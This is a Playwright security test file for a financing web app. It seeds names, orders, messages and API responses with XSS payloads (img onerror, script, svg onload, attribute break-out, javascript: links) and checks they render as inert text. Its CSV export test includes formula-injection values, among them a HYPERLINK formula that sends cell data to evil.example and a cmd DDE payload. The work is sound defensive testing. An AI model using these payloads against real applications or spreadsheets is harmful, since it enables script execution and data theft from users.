/*
 * Plants markup, quote-breaking attributes and script addresses in data, then checks that screens
 * print them literally and run nothing. Demo tests log in and then call `poison`, which rewrites
 * the store in memory; back-end tests register `poisonRows` routes before loading the app, so the
 * first answers already carry the payloads. Both routes end in `expectInert`, which combines the
 * visible text, the `__pwned` global, the elements in the page and the dialog list that
 * `watchDialogs` fills. That list has to be started before the page is visited. The export test
 * stands apart: it parses the downloaded CSV and looks at how its cells begin.
 */
import { expect, test, type Page, type Route, type TestInfo } from '@playwright/test'
import { backendState, entryUrl, expectRoute, gotoAs, isPhone, qva, waitForApp, SEED_PASSWORD } from './fixtures'

// Names, buyers, opinions, invoice numbers and subject fields come from other people and other systems. Holding
// markup, script or script addresses, they must show as the text they are on every screen, and run nothing.

const PASSWORD = SEED_PASSWORD

const HOSTILE = {
  img: '<img src=x onerror="window.__pwned=(window.__pwned||0)+1">',
  script: '<script>window.__pwned=1</script>',
  svg: '<svg onload="window.__pwned=1"><a>',
  attr: '" autofocus onfocus="window.__pwned=1" x="',
  js: 'javascript:window.__pwned=1',
} as const
/** Texts each poisoned screen must show literally: at least one of them. */
const MARKERS = [
  '<img src=x onerror=',
  '<script>window.__pwned',
  '<svg onload=',
  'onfocus="window.__pwned',
  'javascript:window.__pwned',
]

/** Dialogs opened by the page; a script that got to run would typically open one or set `__pwned`. */
function watchDialogs(page: Page): string[] {
  // The caller gets this same array, and the handler goes on pushing into it, so a later
  // `expectInert` sees dialogs opened after this function returned.
  const seen: string[] = []
  page.on('dialog', (d) => {
    seen.push(d.message())
    // With a listener attached, Playwright leaves the dialog to us, and an unanswered one would
    // block the page. The catch covers a page that closes before the dismissal arrives.
    void d.dismiss().catch(() => {})
  })
  return seen
}

/**
 * The order matters: the poll first proves that hostile text has reached the screen, since the
 * checks for absence below would pass on an empty one. One marker is enough because screens show
 * different fields.
 */
async function expectInert(page: Page, where: string, dialogs: string[]) {
  // The store may hold the rows a moment before the list is drawn: wait for the text, then look.
  await expect
    .poll(
      async () => {
        // `innerText` gives rendered text. A payload parsed as markup would become an element and
        // drop out of it, so a marker such as `<svg onload=` is found only where it was printed as
        // characters.
        const body = await page.locator('#app').innerText()
        return MARKERS.some((m) => body.includes(m))
      },
      { message: `${where} shows the hostile text as text` },
    )
    .toBe(true)
  // The global lives as long as the document, so this also catches a payload that ran on a screen
  // visited earlier without a page load.
  expect(
    await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned),
    `${where} ran nothing`,
  ).toBeUndefined()
  // Finds payloads that became elements even if their handler has not fired, for example an image
  // with `src="x"` still loading.
  expect(
    await page.locator('#app img[src="x"], #app svg[onload], #app script, #app [onerror], #app [onfocus]').count(),
    `${where} made no elements`,
  ).toBe(0)
  // Searches the whole document, not just `#app`, and the `i` flag ignores case, so `JavaScript:`
  // is matched as well.
  expect(
    await page.locator('a[href^="javascript:" i], iframe[src^="javascript:" i]').count(),
    `${where} links no script`,
  ).toBe(0)
  expect(dialogs, `${where} opened no dialog`).toEqual([])
}

/** Put hostile text into every field of the demo world that people or other systems fill in. */
async function poison(page: Page) {
  // The callback is serialised and runs in the browser, where this module's constants do not
  // exist. That is why `HOSTILE` goes in as `h` and the types and helper are declared inside.
  await page.evaluate((h) => {
    type Rec = Record<string, unknown>
    type Update = (change: (s: Record<string, Rec[]>) => void) => void
    // Through the tools' `update`, as a change made by hand: the screens show it at once.
    const tools = (window as unknown as { __QVA__: { store: { automation: { update: Update } } } }).__QVA__.store
    tools.automation.update((s) => poisonAll(s))
    function poisonAll(s: Record<string, Rec[]>) {
      // Full names keep their original start and get the payload appended, while the short name
      // and contact are replaced outright.
      for (const e of s.enterprises)
        Object.assign(e, { name: `${String(e.name)}${h.img}`, short: `企业${h.svg}`, contact: `联系人${h.attr}` })
      for (const f of s.funders) Object.assign(f, { name: `${String(f.name)}${h.script}`, short: `资方${h.img}` })
      for (const u of s.users) if (u.id !== 'u1') u.name = `${String(u.name)}${h.img}`
      for (const o of s.orders) {
        Object.assign(o, {
          buyer: `买方${h.img}`,
          enterpriseName: `企业${h.script}`,
          funderName: `资方${h.svg}`,
          note: h.js,
          customerOrderNo: `AR${h.attr}`,
          rejectReason: `驳回${h.img}`,
        })
        // An order may have no invoices, and `?? []` then makes the loop do nothing.
        for (const inv of (o.invoices as Rec[] | undefined) ?? [])
          Object.assign(inv, { number: `INV${h.img}`, buyer: `票面买方${h.svg}` })
        // `internal` can be null, and its trail, nodes and actors can each be missing, so each
        // level has its own guard; one order without an approval would otherwise abort the whole
        // update.
        const internal = o.internal as {
          trail?: Rec[]
          nodes?: { actors?: Rec[]; opinion?: string }[]
          initiatorName?: string
        } | null
        if (internal) {
          internal.initiatorName = `发起人${h.svg}`
          for (const t of internal.trail ?? [])
            Object.assign(t, { opinion: `同意${h.img}`, actorName: `审批人${h.script}` })
          for (const n of internal.nodes ?? []) {
            n.opinion = `节点意见${h.img}`
            for (const a of n.actors ?? []) Object.assign(a, { opinion: `意见${h.img}`, name: `审批人${h.svg}` })
          }
        }
        for (const ev of (o.timeline as Rec[] | undefined) ?? [])
          Object.assign(ev, { text: `事件${h.img}`, title: `事件${h.img}` })
      }
      // Needs a logged-in user: the added message is addressed to whoever `me` is now, so `poison`
      // has to come after the login.
      const me = (window as unknown as { __QVA__: { store: { me: { value: { id: string } } } } }).__QVA__.store.me.value
      // Title and body are placeholders. The loop below overwrites them on each message, this one
      // included, but leaves `link`, so the script address stays.
      s.messages.unshift({
        id: 'm-hostile',
        to: me.id,
        title: '新消息',
        body: '',
        at: new Date().toISOString(),
        type: 'system',
        read: false,
        link: h.js,
      })
      for (const m of s.messages) Object.assign(m, { title: `通知${h.img}`, body: `正文${h.script}` })
      for (const r of s.evidences) Object.assign(r, { title: `存证${h.img}`, actor: `操作人${h.svg}` })
      for (const a of s.audits)
        Object.assign(a, {
          target: `准入企业${h.img}`,
          creditCode: `9144${h.attr}`,
          summary: `摘要${h.script}`,
          opinion: h.js,
        })
      s.captures.unshift({
        number: `CAP${h.img}`,
        amount: 12_000,
        buyer: `拍照买方${h.svg}`,
        date: new Date().toISOString(),
        verified: false,
        capturedAt: new Date().toISOString(),
        capturedBy: `拍照人${h.script}`,
      })
    }
  }, HOSTILE)
}

const entryOf = (info: TestInfo) => (isPhone(info) ? 'phone' : 'pc')

test.describe('hostile text in the demo world', () => {
  // The first path of each account is where it logs in. The loop pushes it again after poisoning,
  // so that screen is checked too.
  const PORTALS = [
    {
      account: 'ent03',
      paths: [
        '/e/home',
        '/e/orders',
        '/e/orders/o02',
        '/e/orders/o03',
        '/e/orders/o05',
        '/e/approvals',
        '/e/finance',
        '/e/invoices',
        '/e/enterprise',
        '/messages',
        '/evidence',
        '/me',
      ],
    },
    {
      account: 'fund01',
      paths: ['/f/workbench', '/f/review', '/f/review/o10', '/f/loan', '/f/settle', '/f/credit', '/messages', '/me'],
    },
    {
      account: 'op01',
      paths: ['/o/dashboard', '/o/audit', '/o/match', '/o/orders', '/o/orders/o12', '/o/enterprises', '/evidence'],
    },
  ]
  for (const { account, paths } of PORTALS) {
    test(`${account}: every screen shows it as text and runs nothing`, async ({ page }, info) => {
      const dialogs = watchDialogs(page)
      await gotoAs(page, account, paths[0], { entry: entryOf(info) })
      await poison(page)
      for (const path of paths) {
        await qva(page).push(path)
        await expectRoute(page, path)
        // Handlers such as an image's `onerror` fire some time after the element is made; the
        // pause lets them run before the check.
        await page.waitForTimeout(50)
        await expectInert(page, path, dialogs)
      }
    })
  }

  test('the order detail’s approval trail and evidence tabs, and the approval sheet', async ({ page }, info) => {
    const dialogs = watchDialogs(page)
    await gotoAs(page, 'ent03', '/e/orders/o05', { entry: entryOf(info) })
    await poison(page)
    for (const tab of ['内部审批', '存证', '材料', '还款']) {
      const t = page.getByRole('tab', { name: tab })
      // `count()` answers at once without waiting, so a tab this order or layout lacks is passed
      // over instead of failing the test.
      if (!(await t.count())) continue
      await t.click()
      await expectInert(page, `tab ${tab}`, dialogs)
    }
    await qva(page).push('/e/approvals')
    const open = page
      .getByRole('button', { name: /处理|审批/ })
      .filter({ visible: true })
      .first()
    if (await open.count()) {
      await open.click()
      await page.waitForTimeout(200)
      await expectInert(page, 'approval sheet', dialogs)
    }
  })
})

test('a message whose link is a script address leads nowhere dangerous', async ({ page }, info) => {
  const dialogs = watchDialogs(page)
  await gotoAs(page, 'ent01', '/messages', { entry: entryOf(info) })
  await poison(page)
  // `poison` gave all messages the same title, so the locator matches several elements and
  // `first()` is needed to click one.
  await page.getByText(`通知${HOSTILE.img}`).first().click()
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
  // The click may be ignored or handled, but it must not take the tab to an address of another
  // scheme.
  expect(await page.evaluate(() => location.protocol)).toBe('http:')
  expect(dialogs).toEqual([])
})

test('the order export writes formulas and markup as plain text cells', async ({ page }, info) => {
  test.skip(isPhone(info), 'the export is a desktop screen')
  await gotoAs(page, 'ent01', '/e/orders', { entry: 'pc' })
  // The first five begin with characters a spreadsheet may take as the start of a formula; the
  // last is markup. Their order matters, because the checks below split the list at index 5.
  const buyers = [
    '=HYPERLINK("http://evil.example/?"&A1,"点击查看")',
    "+1+cmd|' /C calc'!A0",
    '-2+3',
    '@SUM(A1:A9)',
    '\t=1+1',
    HOSTILE.img,
  ]
  await page.evaluate((list) => {
    type Update = (change: (s: { orders: { enterpriseId: string; buyer: string }[] }) => void) => void
    const tools = (window as unknown as { __QVA__: { store: { automation: { update: Update } } } }).__QVA__.store
    // Buyers are dealt out in turn by position among the `e1` orders: index 5 gets the markup and
    // index 6 starts again with the first formula. At least six such orders are needed for each
    // text to reach the file.
    tools.automation.update((s) =>
      s.orders.filter((o) => o.enterpriseId === 'e1').forEach((o, i) => (o.buyer = list[i % list.length])),
    )
  }, buyers)
  // Listening starts before the click, otherwise a quick download could be missed.
  const download = page.waitForEvent('download')
  await page.locator('[data-test="export"]').click()
  const file = await (await download).createReadStream()
  const chunks: Buffer[] = []
  for await (const c of file) chunks.push(c as Buffer)
  // The chunks are joined before decoding, as a multi-byte character may be split between two of
  // them. The leading byte order mark is then dropped.
  const csv = Buffer.concat(chunks)
    .toString('utf8')
    .replace(/^\uFEFF/, '')
  // Skips the header and takes the second quoted column, turning doubled quotes back into single
  // ones: `"A1","say ""hi"""` yields `say "hi"`. A line that does not fit is kept whole. Splitting
  // on line feeds works because none of the buyers contains one.
  const cells = csv
    .split('\n')
    .slice(1)
    .map((line) => line.match(/^"[^"]*","((?:[^"]|"")*)"/)?.[1].replaceAll('""', '"') ?? line)
  // A formula is expected with an apostrophe in front, so `-2+3` is written as `'-2+3`; the markup
  // has to come through unchanged.
  for (const b of buyers.slice(0, 5)) expect(cells).toContain(`'${b}`)
  expect(cells).toContain(HOSTILE.img)
  expect(cells.every((c) => !/^[=+\-@\t\r]/.test(c))).toBe(true)
})

test.describe('hostile text from the back end', () => {
  /** Answer a list (or one record) with the real rows, their text fields replaced by hostile ones. */
  const poisonRows = (fields: Record<string, string>) => async (route: Route) => {
    // The real request is made first, so ids, amounts and other fields stay genuine and only the
    // named ones are replaced.
    const res = await route.fetch()
    const body = (await res.json()) as { rows?: Record<string, unknown>[]; data?: unknown }
    // Three shapes are accepted: `rows` as a list, `data` as a list, or `data` as one record,
    // which is wrapped in a list. The truthiness test is needed because `typeof null` is also
    // `'object'`; anything else gives no rows.
    const rows = Array.isArray(body.rows)
      ? body.rows
      : Array.isArray(body.data)
        ? (body.data as Record<string, unknown>[])
        : body.data && typeof body.data === 'object'
          ? [body.data as Record<string, unknown>]
          : []
    // The rows are changed in place inside `body`, which is why `body` itself can be sent on
    // below.
    for (const row of rows) Object.assign(row, fields)
    await route.fulfill({ response: res, json: body })
  }

  test('channel subjects and orders show their fields as text', async ({ page }, info) => {
    const dialogs = watchDialogs(page)
    await page.route(
      '**/api/channel/subjects**',
      poisonRows({
        name: `代理企业${HOSTILE.img}`,
        legalPerson: `法人${HOSTILE.script}`,
        creditCode: `91${HOSTILE.attr}`,
        contact: HOSTILE.js,
      }),
    )
    await page.route(
      '**/api/channel/orders**',
      poisonRows({
        subjectName: `代理企业${HOSTILE.svg}`,
        buyer: `买方${HOSTILE.img}`,
        channelName: `渠道${HOSTILE.script}`,
      }),
    )
    await page.goto(entryUrl('ch01', '/c/subjects', { entry: entryOf(info), query: { mode: 'real', pwd: PASSWORD } }))
    await waitForApp(page)
    await expectRoute(page, '/c/subjects')
    // Waits for a row from the altered answer, so the check that follows looks at the loaded list.
    await expect(page.getByText(`代理企业${HOSTILE.img}`).first()).toBeVisible()
    await expectInert(page, '/c/subjects', dialogs)
    for (const path of ['/c/orders', '/c/home']) {
      await qva(page).push(path)
      await expectRoute(page, path)
      await page.waitForTimeout(300)
      await expectInert(page, path, dialogs)
    }
  })

  test('back-end orders, and a due-diligence report whose address is a script, on the order detail', async ({
    page,
  }, info) => {
    const dialogs = watchDialogs(page)
    const hostileOrder = poisonRows({
      buyer: `买方${HOSTILE.img}`,
      enterpriseName: `企业${HOSTILE.script}`,
      invoiceNumber: `INV${HOSTILE.svg}`,
    })
    // The list and the order read afresh when its detail opens.
    await page.route('**/api/financingOrder/list**', hostileOrder)
    // Matches a numeric id only, so `/list` is left to the route above: `/api/financingOrder/12`
    // and `/api/financingOrder/12?x=1` both fit.
    await page.route(/\/api\/financingOrder\/\d+(\?|$)/, hostileOrder)
    await page.route('**/api/partner/report/list**', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          code: 200,
          rows: [{ id: 1, score: 80, level: 'A', reportUrl: HOSTILE.js, summary: `结论${HOSTILE.img}` }],
          total: 1,
        }),
      }),
    )
    await page.goto(entryUrl('ent05', '/e/orders', { entry: entryOf(info), query: { mode: 'real', pwd: PASSWORD } }))
    await waitForApp(page)
    // The list arrives after the app is up; without this wait `first` below could be undefined.
    await expect.poll(async () => (await backendState(page)).orders.length).toBeGreaterThan(0)
    await expectInert(page, '/e/orders (back end)', dialogs)
    const [first] = (await backendState(page)).orders
    await qva(page).push(`/e/orders/${first.id}`)
    await expect(page.locator('[data-test="flow-id"]')).toBeVisible()
    await page.waitForTimeout(300)
    await expectInert(page, 'order detail (back end)', dialogs)
    // The report's address is a script, so its link must not be offered at all. This comes after
    // the pause, as a report still loading would show no link either.
    await expect(page.getByRole('link', { name: '查看报告' })).toHaveCount(0)
  })
})
